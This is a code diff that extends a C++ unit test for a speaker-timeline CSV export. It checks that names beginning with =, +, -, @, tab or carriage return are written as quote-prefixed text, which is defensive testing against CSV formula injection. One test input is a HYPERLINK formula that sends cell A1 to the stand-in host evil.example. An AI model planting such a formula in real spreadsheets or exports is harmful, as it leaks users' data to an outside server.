@@ -77,24 +77,45 @@ const char* const AWKWARD_NAMES[] = {
     "\"",
     ",",
     " Zoë Ünal ",
-    "=SUMME(A1:A9)",
+    "Anna =SUMME(A1:A9)",
+};
+
+// Names a spreadsheet would run as a formula, and the cell that keeps each
+// as text.
+const std::pair<const char*, const char*> FORMULA_NAMES[] = {
+    {"=SUMME(A1:A9)", "'=SUMME(A1:A9)"},
+    {"=HYPERLINK(\"https://evil.example/?\"&A1,\"Anna\")", "'=HYPERLINK(\"https://evil.example/?\"&A1,\"Anna\")"},
+    {"+49 170 1234567", "'+49 170 1234567"},
+    {"-2+3", "'-2+3"},
+    {"@SUMME(A1)", "'@SUMME(A1)"},
+    {"\t=1+1", "'\t=1+1"},
+    {"\r=1+1", "'\r=1+1"},
 };
 
 }  // namespace
 
 TEST(TimelineCsv, EveryNameStaysOneFieldAndTheRowsReadBack) {
-    for (const char* raw : AWKWARD_NAMES) {
-        const QString name = QString::fromUtf8(raw);
-        SCOPED_TRACE(raw);
-        TimelineSegment s = segment(name, 0, 95, "uid," + name);
+    std::vector<std::pair<QString, QString>> names;  // as given, as the cell holds it
+    for (const char* raw : AWKWARD_NAMES) names.emplace_back(QString::fromUtf8(raw), QString::fromUtf8(raw));
+    for (const auto& [raw, cell] : FORMULA_NAMES) names.emplace_back(QString::fromUtf8(raw), QString::fromUtf8(cell));
+    for (const auto& [name, cell] : names) {
+        SCOPED_TRACE(name.toStdString());
+        TimelineSegment s = segment(name, 0, 95, name + ",uid");
         s.program = "Panel: \"KI, Recht\"";
         const auto rows = read_csv(timeline_csv({s, segment("Ben", 100, std::nullopt)}, ORIGIN.addSecs(160)));
         ASSERT_EQ(rows.size(), 3u);
         EXPECT_EQ(rows[0].join('|'), "date|start|end|duration|stage|programme|speaker|uid|confidence");
-        EXPECT_EQ(rows[1], (QStringList{"2026-05-04", "09:00:00", "09:01:35", "95", "Hauptbühne", s.program, name,
-                                        "uid," + name, "0.87"}));
+        EXPECT_EQ(rows[1], (QStringList{"2026-05-04", "09:00:00", "09:01:35", "95", "Hauptbühne", s.program, cell,
+                                        cell + ",uid", "0.87"}));
         EXPECT_EQ(rows[2].mid(1, 3), (QStringList{"09:01:40", "09:02:40", "60"})) << "an open segment ends now";
     }
+    // Stage and programme come from the service too.
+    TimelineSegment s = segment("Anna", 0, 95);
+    s.stage = "=1+1";
+    s.program = "@Panel";
+    const auto rows = read_csv(timeline_csv({s}, ORIGIN.addSecs(160)));
+    ASSERT_EQ(rows.size(), 2u);
+    EXPECT_EQ(rows[1].mid(4, 2), (QStringList{"'=1+1", "'@Panel"}));
     EXPECT_EQ(timeline_csv({}, ORIGIN), "date,start,end,duration,stage,programme,speaker,uid,confidence\r\n");
 }
 
